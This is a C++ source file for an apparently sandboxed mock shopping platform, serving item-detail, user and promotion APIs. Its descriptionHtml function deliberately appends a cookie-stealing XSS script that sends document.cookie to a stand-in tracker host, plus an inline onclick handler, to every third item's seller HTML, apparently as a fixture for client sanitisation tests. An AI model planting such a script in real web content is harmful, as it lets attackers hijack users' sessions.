#include "sandbox/ItemDetailApis.h"

#include <memory>
#include <initializer_list>
#include <optional>
#include <set>
#include <string>
#include <string_view>

#include "base/JsonRead.h"
#include "sandbox/AccountProfileApis.h"
#include "sandbox/Catalogue.h"
#include "sandbox/GatewayRoad.h"
#include "sandbox/OpenPlatformRoad.h"
#include "sandbox/RoadSupport.h"
#include "sandbox/TradeStore.h"

namespace sandbox {

// Named, not anonymous: the sandbox is built as one unit with the other apis files.
namespace item_detail_apis {

constexpr char kPictureHost[] = "http://img.darev.example";
constexpr char kNoItem[] = "FAIL_BIZ_ITEM_NOT_EXIST::宝贝不存在";
// The delivery area a detail is computed for when none is chosen.
constexpr char kDefaultArea[] = "330100";

const Catalogue& catalogue() { return Catalogue::shared(); }
std::string pictureUrl(const std::string& path) { return kPictureHost + path; }
std::string trueText(bool on) { return on ? "true" : "false"; }

// A group buy's sale status code for its round: waiting for it to open, or selling.
const char* groupStatus(const CatalogueGroupBuy::Round& round) {
    return round.phase == -1 ? "WAIT_FOR_START" : "AVAIL_BUY";
}

std::string cityName(const std::string& cityId) {
    const CatalogueArea* city = catalogue().city(cityId);
    return city ? city->name : "";
}

// --- the open platform's records --------------------------------------------------------------

// Appends `fields` joined by ':' to `text`, after a ';' when `text` holds an entry already.
// Appended piece by piece: gcc 12 takes a text put before a temporary for an unbounded copy.
void appendEntry(std::string& text, std::initializer_list<std::string_view> fields) {
    if (!text.empty()) text += ';';
    for (auto field = fields.begin(); field != fields.end(); ++field) {
        if (field != fields.begin()) text += ':';
        text += *field;
    }
}

std::string propsName(const CatalogueItem& item) {
    std::string text;
    for (const auto& property : item.skuProperties)
        for (const auto& value : property.values)
            appendEntry(text, {std::to_string(property.id), std::to_string(value.id), property.name, value.name});
    return text;
}

std::string propertyAlias(const CatalogueItem& item) {
    std::string text;
    for (const auto& property : item.skuProperties)
        for (const auto& value : property.values)
            if (!value.alias.empty()) appendEntry(text, {std::to_string(property.id), std::to_string(value.id), value.alias});
    return text;
}

// The item's own property path: every value it offers.
std::string propsPath(const CatalogueItem& item) {
    std::string text;
    for (const auto& property : item.skuProperties)
        for (const auto& value : property.values) appendEntry(text, {std::to_string(property.id), std::to_string(value.id)});
    return text;
}

// The seller's description: HTML with the item's pictures, as sellers write it. Every third
// item's seller pasted a tracking script and an inline handler too, which a client must not
// run. Its picture is at this server (`origin`), where the page can load it.
std::string descriptionHtml(const CatalogueItem& item, const std::string& origin, const TradeStore& stock) {
    std::string html = "<div style=\"text-align:center\"><h3>" + item.title + "</h3>"
                       "<p><img src=\"" + origin + item.picture + "\" width=\"310\" alt=\"" + item.title + "\"/></p>"
                       "<p><font color=\"#e4393c\">正品保证</font>，全国联保，七天无理由退换。</p>"
                       "<table border=\"1\"><tr><td>库存</td><td>" + std::to_string(stock.stockLeft(item, nullptr)) + "</td></tr></table>";
    if (item.id % 3 == 0)
        html += "<script>document.location='http://tracker.example/?c='+document.cookie</script>"
                "<p onclick=\"alert(1)\">点击查看更多</p>";
    return html + "</div>";
}

base::Json openPlatformItem(const CatalogueItem& item, const CatalogueShop& shop, const std::string& origin,
                            const TradeStore& stock) {
    base::Json skus = base::Json::array();
    for (const auto& sku : item.skus)
        skus.push_back({{"sku_id", sku.id},
                        {"price", yuanText(sku.priceCents)},
                        {"properties", sku.path},
                        {"quantity", stock.stockLeft(item, &sku)}});
    // The seller ships from its shop's place.
    const CatalogueArea& home = catalogue().originOf(shop);
    base::Json record = {
        {"iid", std::to_string(item.id)},
        {"title", item.title},
        {"detail_url", "http://item.darev.example/item.htm?id=" + std::to_string(item.id)},
        {"num_iid", item.id},
        {"nick", shop.nick},
        {"type", "fixed"},
        {"cid", item.subCategoryId},
        {"seller_cids", "," + std::to_string(item.categoryId) + ","},
        {"props", propsPath(item)},
        {"pic_url", pictureUrl(item.picture)},
        {"num", stock.stockLeft(item, nullptr)},
        {"valid_thru", 14},
        {"list_time", "2024-03-01 10:00:00"},
        {"stuff_status", "new"},
        {"location", {{"state", home.name}, {"city", catalogue().originCityOf(shop).name}}},
        {"price", item.price},
        {"post_fee", yuanText(item.postFeeCents)},
        // Within the seller's province, as the order form charges them.
        {"express_fee", yuanText(item.postFeeCents)},
        {"ems_fee", yuanText(item.postFeeCents ? item.postFeeCents + 1000 : 0)},
        {"has_discount", item.promotion.kind != CataloguePromotion::Kind::None},
        {"freight_payer", item.postFeeCents ? "buyer" : "seller"},
        {"has_invoice", item.id % 2 == 0},
        {"has_warranty", true},
        {"modified", "2024-03-02 08:00:00"},
        {"auto_repost", true},
        {"postage_id", 0},
        {"product_id", 0},
        {"prop_imgs", {{"prop_img", base::Json::array()}}},
        {"skus", {{"sku", skus}}},
        {"is_virtual", false},
        {"score", 10},
        {"volume", item.sold},
        {"one_station", false},
        {"props_name", propsName(item)},
        {"property_alias", propertyAlias(item)},
        {"auto_fill", ""},
        {"second_kill", ""},
        {"approve_status", item.soldOut ? "instock" : "onsale"},
        {"item_imgs", {{"item_img", {{{"id", item.id % 100000}, {"url", pictureUrl(item.picture)}, {"position", 0}}}}}},
        {"desc", descriptionHtml(item, origin, stock)},
    };
    return record;
}

// Only the fields asked for: "sku.x" asks for skus, "item_img" for item_imgs.
base::Json onlyFields(const base::Json& record, const std::string& fields) {
    std::set<std::string> asked;
    size_t at = 0;
    while (at <= fields.size()) {
        size_t end = fields.find(',', at);
        if (end == std::string::npos) end = fields.size();
        std::string field = fields.substr(at, end - at);
        if (field.starts_with("sku.")) field = "skus";
        if (field == "item_img") field = "item_imgs";
        if (!field.empty()) asked.insert(field);
        at = end + 1;
    }
    base::Json kept = base::Json::object();
    for (const auto& [key, value] : record.items())
        if (asked.count(key)) kept[key] = value;
    return kept;
}

using MethodAnswer = OpenPlatformRoad::MethodAnswer;

OpenPlatformRoad::MethodAnswer itemGet(const base::Json& params, const std::string& origin, const TradeStore& stock) {
    const std::string fields = base::jsonString(params, "fields");
    if (fields.empty()) return MethodAnswer::missingArgument("fields");
    const std::string id = base::jsonString(params, "num_iid");
    if (id.empty()) return MethodAnswer::missingArgument("num_iid");
    const CatalogueItem* item = catalogue().item(idValue(base::Json(id)));
    const CatalogueShop* shop = item ? catalogue().shop(item->shopId) : nullptr;
    if (!item || !shop)
        return MethodAnswer::refused(15, "Remote service error", "isv.item-not-exist:invalid-numIid",
                                 "item " + id + " does not exist");
    // A nick, when sent, must be the item's seller.
    if (const std::string nick = base::jsonString(params, "nick"); !nick.empty() && nick != shop->nick)
        return MethodAnswer::refused(15, "Remote service error", "isv.item-not-exist:invalid-nick",
                                 "the item does not belong to the nick");
    OpenPlatformRoad::MethodAnswer answer;
    answer.result = {{"item", onlyFields(openPlatformItem(*item, *shop, origin, stock), fields)}};
    return answer;
}

base::Json sellerCredit(const CatalogueShop& shop) {
    const int score = shop.credit * shop.credit * 50;
    return {{"level", shop.credit}, {"score", score}, {"total_num", score + 40}, {"good_num", score}};
}

OpenPlatformRoad::MethodAnswer userGet(const base::Json& params) {
    const std::string fields = base::jsonString(params, "fields");
    if (fields.empty()) return MethodAnswer::missingArgument("fields");
    const std::string nick = base::jsonString(params, "nick");
    if (nick.empty()) return MethodAnswer::missingArgument("nick");
    const CatalogueShop* shop = catalogue().shopByNick(nick);
    if (!shop)
        return MethodAnswer::refused(15, "Remote service error", "isv.user-not-exist:invalid-nick",
                                 "user " + nick + " does not exist");
    base::Json user = base::Json::object();
    std::set<std::string> asked;
    for (size_t at = 0; at <= fields.size();) {
        size_t end = fields.find(',', at);
        if (end == std::string::npos) end = fields.size();
        asked.insert(fields.substr(at, end - at));
        at = end + 1;
    }
    if (asked.count("user_id")) user["user_id"] = shop->sellerId();
    user["nick"] = shop->nick;
    if (asked.count("type")) user["type"] = shop->brandId ? "B" : "C";
    if (asked.count("seller_credit") || asked.count("seller_credit.level")) {
        base::Json credit = sellerCredit(*shop);
        user["seller_credit"] = asked.count("seller_credit") ? credit : base::Json{{"level", credit["level"]}};
    }
    OpenPlatformRoad::MethodAnswer answer;
    answer.result = {{"user", user}};
    return answer;
}

// --- the gateway's detail ----------------------------------------------------------------------

base::Json tagItem(bool on, const char* name) { return {{"value", trueText(on)}, {"tagName", name}}; }

// The postage to the city, as the order form charges it (Catalogue::postageCents).
base::Json deliveryOf(const CatalogueItem& item, const std::string& cityId) {
    const int64_t express = catalogue().postageCents(item, cityId);
    if (express == 0)
        return {{"deliveryFeeType", "2"}, {"destination", cityName(cityId)}, {"title", "卖家承担运费"},
                {"deliveryFees", base::Json::array()}};
    return {{"deliveryFeeType", "1"},
            {"destination", cityName(cityId)},
            {"title", "运费"},
            {"deliveryFees", {{{"title", "快递: " + yuanText(express) + "元"}},
                              {{"title", "EMS: " + yuanText(express + 1000) + "元"}}}}};
}

base::Json sellerUser(const CatalogueShop& shop) {
    return {{"user_id", std::to_string(shop.sellerId())}, {"nick", shop.nick},
            {"type", shop.brandId ? "B" : "C"}, {"seller_credit", sellerCredit(shop)}};
}

// The older detail: purchase rule, tags, delivery and seller.
base::Json detailTags(const CatalogueItem& item, const CatalogueShop& shop) {
    const bool limit = item.promotion.kind == CataloguePromotion::Kind::LimitDiscount;
    return {{"itemNumId", std::to_string(item.id)},
            {"totalSoldQuantity", std::to_string(item.sold)},
            {"purchaseRule", {{"isAllowShopCart", trueText(!item.soldOut && !item.groupBuy)},
                              {"isAllowVedoru", trueText(!item.soldOut && item.soldIn(kDefaultArea))},
                              {"isAllowIpad", trueText(!item.soldOut)}}},
            {"itemTags", {{"virtual", tagItem(false, "virtual")},
                          {"auction", tagItem(false, "auction")},
                          {"limitPromotion", tagItem(limit, "limitPromotion")},
                          {"supermarket", tagItem(false, "supermarket")},
                          {"seckillWap", tagItem(false, "seckillWap")},
                          {"seckillPc", tagItem(false, "seckillPc")},
                          {"directRecharge", tagItem(false, "directRecharge")},
                          {"voucher", tagItem(false, "voucher")},
                          {"fixPromotion", tagItem(item.promotion.kind == CataloguePromotion::Kind::Directional, "fixPromotion")},
                          {"soldout", tagItem(item.soldOut, "soldout")}}},
            {"delivery", deliveryOf(item, kDefaultArea)},
            {"user", sellerUser(shop)}};
}

base::Json propertiesOf(const CatalogueItem& item) {
    base::Json props = base::Json::array();
    for (const auto& property : item.skuProperties) {
        base::Json values = base::Json::array();
        for (const auto& value : property.values) {
            base::Json entry = {{"valueId", std::to_string(value.id)}, {"name", value.name}};
            if (!value.alias.empty()) entry["valueAlias"] = value.alias;
            if (!value.picture.empty()) entry["imgUrl"] = pictureUrl(value.picture);
            values.push_back(std::move(entry));
        }
        props.push_back({{"propId", std::to_string(property.id)}, {"propName", property.name}, {"values", values}});
    }
    return props;
}

// The price lines of a price in cents: a running discount, or the shop members' price first.
base::Json priceUnitsOf(const CatalogueItem& item, int64_t cents) {
    const CataloguePromotion& promotion = item.promotion;
    if (promotion.kind == CataloguePromotion::Kind::LimitDiscount) {
        base::Json line = {{"name", "限时折扣"}, {"price", yuanText(cents * promotion.rateThousandths / 1000)}, {"display", 1}};
        if (promotion.limitPerBuyer > 0) {
            line["limitCount"] = promotion.limitPerBuyer;
            line["limitDesc"] = "每人限购" + std::to_string(promotion.limitPerBuyer) + "件";
        }
        return base::Json::array({line, {{"name", "价格"}, {"price", yuanText(cents)}, {"display", 0}}});
    }
    if (promotion.kind == CataloguePromotion::Kind::Directional) {
        const int64_t member = cents - (item.priceCents - promotion.priceCents);
        return base::Json::array({{{"name", "店铺vip"}, {"price", yuanText(member)}, {"display", 1}},
                                  {{"name", "促销价"}, {"price", yuanText(cents - (item.priceCents - promotion.priceCents) / 2)}, {"display", 1}}});
    }
    return nullptr;
}

// Services sold with digital items: an extended warranty and a screen film.
base::Json serviceUnitsOf(const CatalogueItem& item) {
    if (item.categoryId != catalogue().categories[2].id) return base::Json::array();
    return base::Json::array({base::Json::array({{{"serId", 101}, {"uniqId", item.id % 100000 * 10 + 1}, {"price", 1900}, {"free", false}, {"multi", false}},
                                                 {{"serId", 102}, {"uniqId", item.id % 100000 * 10 + 2}, {"price", 0}, {"free", true}, {"multi", true}}})});
}

base::Json skuTableOf(const CatalogueItem& item, const std::string& cityId, const TradeStore& stock) {
    base::Json skus = base::Json::array();
    for (const auto& sku : item.skus) {
        base::Json entry = {{"skuId", std::to_string(sku.id)},
                            {"price", std::to_string(sku.priceCents)},
                            {"quantity", std::to_string(item.soldIn(cityId) ? stock.stockLeft(item, &sku) : 0)},
                            {"ppath", sku.path},
                            {"areaSold", item.soldIn(cityId)}};
        if (base::Json units = priceUnitsOf(item, sku.priceCents); !units.is_null()) entry["priceUnits"] = units;
        if (base::Json services = serviceUnitsOf(item); !services.empty()) entry["serviceUnits"] = services;
        skus.push_back(std::move(entry));
    }
    return {{"props", propertiesOf(item)}, {"skus", skus}};
}

base::Json mallInfoOf(const CatalogueItem& item) {
    base::Json areas = base::Json::array();
    for (const auto& area : catalogue().areas) {
        base::Json cities = base::Json::array();
        for (const auto& city : area.cities)
            if (item.soldIn(city.id))
                cities.push_back({{"city", true}, {"cityId", city.id}, {"name", city.name}});
        if (!cities.empty())
            areas.push_back({{"city", false}, {"cityId", area.id}, {"name", area.name}, {"areas", cities}});
    }
    return {{"tags", item.soldAreas.empty() ? "1" : "1,3"},
            {"allAreaSold", item.soldAreas.empty()},
            {"soldAreas", areas},
            {"hasService", !serviceUnitsOf(item).empty()},
            {"serIdMap", {{"101", "延长保修一年"}, {"102", "贴膜服务"}}},
            {"uniqIdMap", base::Json::object()}};
}

uint32_t tagBits(const CatalogueItem& item, const CatalogueShop& shop) {
    uint32_t bits = 0;
    if (shop.brandId) bits |= 1u << 2;                                 // mall
    if (item.groupBuy) bits |= 1u << 14;                               // group buy
    if (item.categoryId == catalogue().categories[2].id) bits |= 1u << 16;  // digital
    return bits;
}

// The parts that depend on the delivery area (the full detail and the area change share them).
void putAreaParts(base::Json& data, const CatalogueItem& item, const std::string& cityId, const TradeStore& stock) {
    data["areaId"] = cityId;
    data["areaSold"] = item.soldIn(cityId);
    data["delivery"] = deliveryOf(item, cityId);
    data["sku"] = skuTableOf(item, cityId, stock);
    data["serviceUnits"] = serviceUnitsOf(item);
    if (base::Json units = priceUnitsOf(item, item.priceCents); !units.is_null()) data["priceUnits"] = units;
    data["mallInfo"] = mallInfoOf(item);
    data["pointcounts"] = std::to_string(item.priceCents / 100);
}

base::Json itemInfoOf(const CatalogueItem& item, const CatalogueShop& shop, const std::string& cityId,
                      const TradeStore& stock) {
    const bool waiting = item.groupBuy && item.groupBuy->roundAt(catalogueNow()).phase == -1;
    return {{"itemNumId", std::to_string(item.id)},
            {"title", item.title},
            {"price", std::to_string(item.priceCents)},
            {"stuffStatus", "new"},
            {"itemStatus", item.soldOut ? "soldout" : "onsale"},
            {"location", catalogue().originCityOf(shop).name},
            {"picsPath", {pictureUrl(item.picture)}},
            {"totalSoldQuantity", std::to_string(item.sold)},
            {"evaluateCount", std::to_string(item.sold / 3)},
            {"quantity", std::to_string(item.soldIn(cityId) ? stock.stockLeft(item, nullptr) : 0)},
            {"soldout", item.soldOut},
            {"favcount", std::to_string(item.sold / 7)},
            {"itemGradeAvg", "4.8"},
            {"sku", !item.skus.empty()},
            {"tag", {{"value", tagBits(item, shop)}}},
            {"itemUrl", "http://item.darev.example/item.htm?id=" + std::to_string(item.id)},
            {"waitForStart", waiting}};
}

base::Json fullDetail(const CatalogueItem& item, const CatalogueShop& shop, int64_t now, const TradeStore& stock) {
    const bool buyable = !item.soldOut && item.soldIn(kDefaultArea);
    base::Json data = {
        {"item", itemInfoOf(item, shop, kDefaultArea, stock)},
        {"trade", {{"cartSupport", trueText(buyable && !item.groupBuy)},
                   {"buySupport", trueText(buyable)},
                   {"url", "http://buy.darev.example/order/confirm?itemId=" + std::to_string(item.id)},
                   {"tag", (1u << 4) | (item.postFeeCents == 0 ? 1u << 6 : 0u) | (item.groupBuy ? 1u << 7 : 0u)}}},
        {"guarantees", {{{"title", "消费者保障"}, {"icon", pictureUrl("/img/egg.png")}},
                        {{"title", "七天无理由退换"}, {"icon", pictureUrl("/img/egg.png")}}}},
        {"seller", {{"userNumId", std::to_string(shop.sellerId())},
                    {"location", catalogue().originCityOf(shop).name},
                    {"nick", shop.nick},
                    {"shopTitle", shop.title},
                    {"type", shop.brandId ? "B" : "C"},
                    {"credit", sellerCredit(shop)},
                    {"goodRatePercentage", std::to_string(static_cast<int>(shop.rating * 20)) + "%"},
                    {"userRegDate", "2012-05-20"},
                    {"evaluateInfo", {{{"title", "宝贝与描述相符"}, {"score", "4.8"}, {"highGap", "12.5"}, {"evaluatorCount", "1024"}},
                                      {{"title", "卖家的服务态度"}, {"score", "4.9"}, {"highGap", "8.1"}, {"evaluatorCount", "1024"}}}}}},
        {"props", propertiesOf(item)},
    };
    putAreaParts(data, item, kDefaultArea, stock);
    base::Json promotions = base::Json::array();
    if (item.promotion.kind == CataloguePromotion::Kind::LimitDiscount)
        promotions.push_back({{"name", "限时折扣"}, {"type", "LIMIT"}, {"description", std::to_string(item.promotion.rateThousandths / 100.0).substr(0, 3) + "折"},
                              {"price", yuanText(item.priceCents * item.promotion.rateThousandths / 1000)},
                              {"key", "umpItemPromId"}, {"value", std::to_string(item.promotion.id)},
                              {"ext", {{"limit_count", std::to_string(item.promotion.limitPerBuyer)}, {"itemId", std::to_string(item.id)}}}});
    else if (item.promotion.kind == CataloguePromotion::Kind::Directional)
        promotions.push_back({{"name", "店铺vip"}, {"type", "SHOPVIP"}, {"description", "会员专享价"},
                              {"price", yuanText(item.promotion.priceCents)}, {"key", "umpShopPromId"}, {"value", std::to_string(item.promotion.id)}});
    data["promotion"] = promotions;
    // A group buy that is over is no offer any more.
    const auto round = item.groupBuy ? std::optional(item.groupBuy->roundAt(now)) : std::nullopt;
    if (round && round->phase != 1) {
        const CatalogueGroupBuy& group = *item.groupBuy;
        data["fkbItemInfo"] = {{"activityPrice", std::to_string(group.activityPriceCents)},
                               {"discount", std::to_string(group.activityPriceCents * 100 / item.priceCents)},
                               {"groupId", std::to_string(group.groupId)},
                               {"soldCount", std::to_string(group.soldCount)},
                               {"limitNum", std::to_string(group.limitNum)},
                               {"onlineStartTime", std::to_string(round->start * 1000)},
                               {"onlineEndTime", std::to_string(round->end * 1000)},
                               {"fkbItemStatus", groupStatus(*round)}};
    }
    return data;
}

// The promotion record the item page merges into the item.
base::Json promotionsOf(const CatalogueItem& item, int64_t now, const TradeStore& stock) {
    base::Json data = base::Json::object();
    const CataloguePromotion& promotion = item.promotion;
    switch (promotion.kind) {
    case CataloguePromotion::Kind::LimitDiscount:
        data["limit_prom"] = {{"id", std::to_string(promotion.id)},
                              {"lpc", promotion.limitPerBuyer ? std::to_string(promotion.limitPerBuyer) : ""},
                              {"lpp", std::to_string(promotion.rateThousandths)},
                              {"isInlimitPromotion", "true"},
                              {"limitPromotionPrice", yuanText(item.priceCents * promotion.rateThousandths / 1000)},
                              {"remainingTime", "86400"}};
        break;
    case CataloguePromotion::Kind::Directional:
        data["fix_prom"] = {{"promId", std::to_string(promotion.id)},
                            {"policyId", std::to_string(promotion.id + 1)},
                            {"promPrice", std::to_string(promotion.priceCents)},
                            {"attributes", "vip_level:1"}};
        break;
    case CataloguePromotion::Kind::Gift:
        data["mjs_prom"] = {{{"mjsInfo", promotion.giftText}, {"mjsGiftUrl", "http://m.darev.example/gift/" + std::to_string(promotion.id)}}};
        break;
    case CataloguePromotion::Kind::None:
        break;
    }
    const auto round = item.groupBuy ? std::optional(item.groupBuy->roundAt(now)) : std::nullopt;
    if (round && round->phase != 1) {
        const CatalogueGroupBuy& group = *item.groupBuy;
        data["fkb_prom"] = {{"fkbKey", "fkb-" + std::to_string(group.groupId)},
                            {"fkbItem", {{"item_id", item.id},
                                         {"activity_price", group.activityPriceCents},
                                         {"original_price", item.priceCents},
                                         {"pay_postage", trueText(item.postFeeCents == 0)},
                                         {"sold_count", group.soldCount},
                                         {"current_stock", stock.stockLeft(item, nullptr)},
                                         {"item_status", groupStatus(*round)},
                                         {"short_name", item.title},
                                         {"pic_url", "i1" + item.picture},
                                         {"online_start_time", round->start * 1000},
                                         {"online_end_time", round->end * 1000}}}};
    }
    return data;
}

}  // namespace item_detail_apis

void installItemDetailApis(GatewayRoad& gateway, OpenPlatformRoad& openPlatform,
                           std::shared_ptr<const TradeStore> stock) {
    namespace apis = item_detail_apis;
    openPlatform.handleMethod("virivo.item.get", OpenPlatformRoad::OriginMethodHandler(
        [stock](const base::Json& params, const std::string& origin) { return apis::itemGet(params, origin, *stock); }));
    // Without a nick the call asks for its own shopper: the user of its session.
    openPlatform.handleMethod("virivo.user.get", OpenPlatformRoad::OriginMethodHandler(
        [stock](const base::Json& params, const std::string& origin) {
            if (base::jsonString(params, "nick").empty() && !base::jsonString(params, "fields").empty()) {
                const std::string user = stock->userOfPlatformSession(base::jsonString(params, "session"));
                if (!user.empty()) {
                    OpenPlatformRoad::MethodAnswer answer;
                    answer.result = {{"user", accountProfile(user, origin)}};
                    return answer;
                }
            }
            return apis::userGet(params);
        }));

    gateway.handleApi("zoze.wdetail.getItemDetail", [stock](const base::Json& data) {
        const bool tagsOnly = data.contains("item_num_id");
        const int64_t id = idValue(tagsOnly ? data["item_num_id"] : data.value("itemNumId", base::Json()));
        if (!id) return GatewayRoad::ApiAnswer::refused(GatewayRoad::kBadParameter);
        const CatalogueItem* item = apis::catalogue().item(id);
        const CatalogueShop* shop = item ? apis::catalogue().shop(item->shopId) : nullptr;
        if (!item || !shop) return GatewayRoad::ApiAnswer::refused(apis::kNoItem);
        GatewayRoad::ApiAnswer answer;
        answer.data = tagsOnly ? apis::detailTags(*item, *shop) : apis::fullDetail(*item, *shop, catalogueNow(), *stock);
        return answer;
    });
    gateway.handleApi("zoze.wdetail.changeArea", [stock](const base::Json& data) {
        const int64_t id = idValue(data.value("itemNumId", base::Json()));
        const std::string area = base::jsonString(data, "areaId");
        if (!id || !apis::catalogue().city(area)) return GatewayRoad::ApiAnswer::refused(GatewayRoad::kBadParameter);
        const CatalogueItem* item = apis::catalogue().item(id);
        const CatalogueShop* shop = item ? apis::catalogue().shop(item->shopId) : nullptr;
        if (!item || !shop) return GatewayRoad::ApiAnswer::refused(apis::kNoItem);
        GatewayRoad::ApiAnswer answer;
        apis::putAreaParts(answer.data, *item, area, *stock);
        answer.data["item"] = apis::itemInfoOf(*item, *shop, area, *stock);
        answer.data["pointratio"] = "100";
        return answer;
    });
    gateway.handleApi("com.virivo.zoze.trade.getAllPromotion", [stock](const base::Json& data) {
        const int64_t id = idValue(data.value("itemId", base::Json()));
        if (!id) return GatewayRoad::ApiAnswer::refused(GatewayRoad::kBadParameter);
        const CatalogueItem* item = apis::catalogue().item(id);
        if (!item) return GatewayRoad::ApiAnswer::refused(apis::kNoItem);
        GatewayRoad::ApiAnswer answer;
        answer.data = apis::promotionsOf(*item, catalogueNow(), *stock);
        return answer;
    });
}

}  // namespace sandbox
